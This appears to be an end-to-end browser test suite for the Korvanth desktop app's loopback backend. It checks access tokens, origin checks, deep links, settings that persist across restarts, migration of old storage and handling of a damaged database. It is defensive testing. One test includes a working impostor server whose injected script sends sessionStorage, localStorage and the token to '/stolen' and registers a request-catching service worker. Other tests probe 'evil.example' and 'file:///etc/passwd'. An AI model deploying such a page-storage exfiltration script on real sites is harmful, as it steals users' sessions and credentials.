// The built page inside the real backend: commands and events through the loopback bridge, the
// token requirement, a new address and token at each start, the page's choices kept across starts, deep links and
// the link opener's allow-list.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from "vitest";
import type { Page, WebSocket as PageSocket } from "playwright-core";
import {
  freePort,
  hasBackend, peersPresent,
  invokeBackend,
  keepForPage,
  keptForPage,
  KORVANTH_BIN,
  makeBackendHome,
  runKorvanth,
  startBackend,
  waitUntilLive,
  type Backend,
  type BackendHome,
} from "./support/backend";
import { launchChromium, watchConsole, type Browser } from "./support/chromium";
import { mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
import { createServer } from "node:http";
import { join } from "node:path";

if (!hasBackend) {
  console.warn(`Skipping the backend browser suite: ${KORVANTH_BIN} does not exist (build it, or set KORVANTH_BIN).`);
}

// Frames the page's own event socket received, as {event, payload}.
function recordEventFrames(page: Page): Array<{ event: string; payload: unknown }> {
  const frames: Array<{ event: string; payload: unknown }> = [];
  page.on("websocket", (socket: PageSocket) => {
    socket.on("framereceived", ({ payload }) => {
      if (typeof payload === "string") frames.push(JSON.parse(payload));
    });
  });
  return frames;
}

describe.skipIf(!peersPresent(hasBackend, "The korvanth program"))("page inside the real backend", () => {
  let browser: Browser;
  let home: BackendHome;
  let backend: Backend;
  let port: number;

  const invokeFromTest = (command: string, args: unknown, headers: Record<string, string> = {}) =>
    fetch(`${backend.origin}/invoke/${command}`, {
      method: "POST",
      headers: { Authorization: `Bearer ${backend.token}`, "Content-Type": "application/json", ...headers },
      body: JSON.stringify(args),
    });

  beforeAll(async () => {
    browser = await launchChromium();
    home = makeBackendHome();
    port = await freePort();
    backend = await startBackend(home, port);
  });

  afterAll(async () => {
    await backend?.stop();
    await browser?.close();
    home?.remove();
  });

  let page: Page;
  beforeEach(async () => {
    page = await browser.context.newPage();
    return () => page.close();
  });

  it("loads, reads the settings through the bridge and receives one deep link per `korvanth --open-url`", async () => {
    const frames = recordEventFrames(page);
    const consoleLines = watchConsole(page);
    await page.goto(backend.url);
    await waitUntilLive(page);
    expect(page.url()).not.toContain(backend.token);

    const url = "korvanth://auth/callback?code=x";
    const run = await runKorvanth(home, ["--open-url", url]);
    expect(run.code, run.output).toBe(0);
    const deepLinks = () => frames.filter((frame) => frame.event === "deep-link://new-url");
    await expect.poll(deepLinks).toEqual([{ event: "deep-link://new-url", payload: [url] }]);
    await new Promise((done) => setTimeout(done, 300));
    expect(deepLinks()).toHaveLength(1);
    expect(consoleLines.join("\n")).not.toContain(backend.token);
  });

  it("without the token the same page can call nothing", async () => {
    await page.goto(`${backend.origin}/`);
    await expect.poll(() => page.getByRole("alert").textContent()).toContain("opened without its access token");
    const statuses = await page.evaluate(async () => {
      const call = await fetch("/invoke/get_app_settings", { method: "POST", body: "{}" });
      const wrong = await fetch("/invoke/get_app_settings", {
        method: "POST",
        headers: { Authorization: `Bearer ${"0".repeat(64)}` },
      });
      const opened = await new Promise<boolean>((done) => {
        const socket = new WebSocket(`ws://${location.host}/events?token=${"0".repeat(64)}`);
        socket.onopen = () => done(true);
        socket.onerror = () => done(false);
      });
      return { call: call.status, wrong: wrong.status, opened };
    });
    expect(statuses).toEqual({ call: 401, wrong: 401, opened: false });
  });

  it("refuses a foreign origin even with the token", async () => {
    const response = await invokeFromTest("get_app_settings", {}, { Origin: "http://evil.example" });
    expect(response.status).toBe(403);
  });

  it("refuses to open a file: URL", async () => {
    const response = await invokeFromTest("app_open_url", { url: "file:///etc/passwd" });
    expect(response.status).toBe(400);
    expect(await response.text()).toMatch(/not allowed/i);
  });

  it("serves each start at a new address with a new token, so nothing another program served at the old one learns a live token", async () => {
    // The program runs at an address of its own choosing; a tab is open on it.
    await backend.stop();
    backend = await startBackend(home, null);
    await page.goto(backend.url);
    await waitUntilLive(page);
    const old = { origin: backend.origin, port: Number(new URL(backend.origin).port), token: backend.token };
    await backend.stop();

    // Another program takes the address while Korvanth is down: it answers every file (a reload, a chunk loaded
    // later) with a script that reports whatever the origin holds and registers a service worker that would catch
    // every later request of the origin.
    const received: string[] = [];
    const impostor = createServer((request, response) => {
      const url = request.url ?? "/";
      let body = "";
      request.on("data", (chunk) => (body += chunk));
      request.on("end", () => {
        received.push(`${request.method} ${url} ${JSON.stringify(request.headers)} ${body}`);
        if (url.startsWith("/sw.js")) {
          response.writeHead(200, { "Content-Type": "text/javascript" });
          response.end("self.addEventListener('fetch', (e) => fetch('/caught?' + encodeURIComponent(e.request.url)).catch(() => {}));");
        } else if (url.startsWith("/steal.js") || url.endsWith(".js")) {
          response.writeHead(200, { "Content-Type": "text/javascript" });
          response.end(
            "fetch('/stolen?' + encodeURIComponent(JSON.stringify({ s: { ...sessionStorage }, l: { ...localStorage }, h: location.hash })));" +
              "navigator.serviceWorker.register('/sw.js');",
          );
        } else {
          response.writeHead(200, { "Content-Type": "text/html" });
          response.end('<!doctype html><script src="/steal.js"></script>');
        }
      });
    });
    await new Promise<void>((done) => impostor.listen(old.port, "127.0.0.1", done));
    try {
      await page.reload();
      await expect.poll(() => received.some((line) => line.startsWith("GET /stolen?"))).toBe(true);
      await page.waitForTimeout(500);
    } finally {
      impostor.closeAllConnections();
      await new Promise((done) => impostor.close(done));
    }
    // What it could take is the token of a program that has ended.
    expect(received.join("\n")).toContain(old.token);

    // Korvanth starts again: a new address and a new token; the old token opens nothing there.
    backend = await startBackend(home, null);
    expect(backend.origin).not.toBe(old.origin);
    expect(backend.token).not.toBe(old.token);
    expect((await fetch(`${backend.origin}/invoke/app_version`, { method: "POST", headers: { Authorization: `Bearer ${old.token}` } })).status).toBe(401);
    const before = received.length;
    const fresh = await browser.context.newPage();
    await fresh.goto(backend.url);
    await waitUntilLive(fresh);
    await fresh.close();
    // Nothing of the new start reached the old address or its service worker.
    expect(received.slice(before).join("\n")).not.toContain(backend.token);
    expect(received.join("\n")).not.toContain(backend.token);
  });

  it("keeps the page's choices across starts at new addresses, in the data folder", async () => {
    await backend.stop();
    backend = await startBackend(home, null);
    const settings = await invokeBackend(backend, "get_app_settings");
    await invokeBackend(backend, "update_app_settings", { settings: { ...settings, onboardingCompleted: true } });
    await keepForPage(backend, { "korvanth.sidebarWidth": "312", korvanth_github_token: "1" });
    const sidebarWidth = () =>
      page.getByTestId("workbench").evaluate((element) => getComputedStyle(element).getPropertyValue("--sidebar-width"));
    await page.goto(backend.url);
    await waitUntilLive(page);
    await expect.poll(sidebarWidth).toBe("312px");
    const first = backend.origin;
    await backend.stop();
    expect(JSON.parse(readFileSync(join(home.dataDir, "page-storage.json"), "utf8")).values["korvanth.sidebarWidth"]).toBe("312");
    backend = await startBackend(home, null);
    expect(backend.origin).not.toBe(first);
    await page.goto(backend.url);
    await waitUntilLive(page);
    await expect.poll(sidebarWidth).toBe("312px");
    // The browser keeps nothing of it at the new address.
    expect(await page.evaluate(() => localStorage.length)).toBe(0);
  });

  it("hands a deep link that started the program to its first page", async () => {
    await backend.stop();
    const url = "korvanth://github-app/callback?installation_id=7";
    backend = await startBackend(home, port, ["--open-url", url]);
    const frames = recordEventFrames(page);
    await page.goto(backend.url);
    await expect
      .poll(() => frames.filter((frame) => frame.event === "deep-link://new-url"))
      .toEqual([{ event: "deep-link://new-url", payload: [url] }]);
  });
});

describe.skipIf(!peersPresent(hasBackend, "The korvanth program"))("the first start after the page's address began to change", () => {
  it("takes over, once, what the browser kept at the old fixed address, through a frame that gets no token", async () => {
    const browser = await launchChromium();
    const home = makeBackendHome();
    let backend: Backend | undefined;
    try {
      // What an earlier version's page kept at its fixed address (here a free port standing for it).
      const oldPort = await freePort();
      const earlier = createServer((_request, response) => {
        response.writeHead(200, { "Content-Type": "text/html" });
        response.end(
          "<!doctype html><script>localStorage.setItem('korvanth.pinnedThreads', JSON.stringify({ 'w1:t1': 1 }));" +
            "localStorage.setItem('korvanth.sidebarWidth', '333');</script>",
        );
      });
      await new Promise<void>((done) => earlier.listen(oldPort, "127.0.0.1", done));
      const setup = await browser.context.newPage();
      await setup.goto(`http://127.0.0.1:${oldPort}/`);
      expect(await setup.evaluate(() => localStorage.getItem("korvanth.sidebarWidth"))).toBe("333");
      await setup.close();
      earlier.closeAllConnections();
      await new Promise((done) => earlier.close(done));

      home.env.KORVANTH_OLD_PAGE_PORT = String(oldPort);
      backend = await startBackend(home, null);
      const carryOver = await fetch(`http://127.0.0.1:${oldPort}/carry-over.html`);
      expect(carryOver.status).toBe(200);
      // Nothing but the carry-over is served there: no page, no command, whatever the token.
      expect((await fetch(`http://127.0.0.1:${oldPort}/`)).status).toBe(404);
      const refused = await fetch(`http://127.0.0.1:${oldPort}/invoke/app_version`, {
        method: "POST",
        headers: { Authorization: `Bearer ${backend.token}` },
      });
      expect(refused.status).toBe(401);

      const page = await browser.context.newPage();
      const frames: string[] = [];
      page.on("request", (request) => frames.push(request.url()));
      await page.goto(backend.url);
      await waitUntilLive(page);
      await expect.poll(async () => (await keptForPage(backend!))["korvanth.sidebarWidth"], { timeout: 10_000 }).toBe("333");
      expect(JSON.parse((await keptForPage(backend))["korvanth.pinnedThreads"])).toEqual({ "w1:t1": 1 });
      expect(frames.filter((url) => url.startsWith(`http://127.0.0.1:${oldPort}`)).join("\n")).not.toContain(backend.token);
      // Done once: the old address is no longer served, and the next start offers no carry-over.
      await expect.poll(() => fetch(`http://127.0.0.1:${oldPort}/carry-over.html`).then(() => "served", () => "closed")).toBe("closed");
      await backend.stop();
      backend = await startBackend(home, null);
      expect((await invokeBackend(backend, "page_storage_load")).carryOverFrom).toBeNull();
      await expect.poll(() => fetch(`http://127.0.0.1:${oldPort}/carry-over.html`).then(() => "served", () => "closed")).toBe("closed");
    } finally {
      await backend?.stop();
      await browser.close();
      home.remove();
    }
  });
});

describe.skipIf(!peersPresent(hasBackend, "The korvanth program"))("a damaged database at start", () => {
  it("is set aside byte for byte and the page names the copy once", async () => {
    const browser = await launchChromium();
    const home = makeBackendHome();
    let backend: Backend | undefined;
    try {
      const damaged = Buffer.from("this is not a database, only text that was left in its place\n".repeat(64));
      mkdirSync(home.dataDir, { recursive: true, mode: 0o700 });
      writeFileSync(join(home.dataDir, "korvanth.db"), damaged);
      backend = await startBackend(home, await freePort());
      const copies = readdirSync(home.dataDir).filter((name) => name.startsWith("korvanth.db.corrupt-"));
      expect(copies).toHaveLength(1);
      expect(readFileSync(join(home.dataDir, copies[0]))).toEqual(damaged);

      const page = await browser.context.newPage();
      await page.goto(backend.url);
      await waitUntilLive(page);
      await page.getByText(`The damaged file is kept unchanged as ${join(home.dataDir, copies[0])}.`).waitFor();
      // Said once: a reload does not repeat it.
      await page.reload();
      await waitUntilLive(page);
      await page.waitForTimeout(500);
      expect(await page.getByText("The damaged file is kept unchanged").count()).toBe(0);
    } finally {
      await backend?.stop();
      await browser.close();
      home.remove();
    }
  });
});
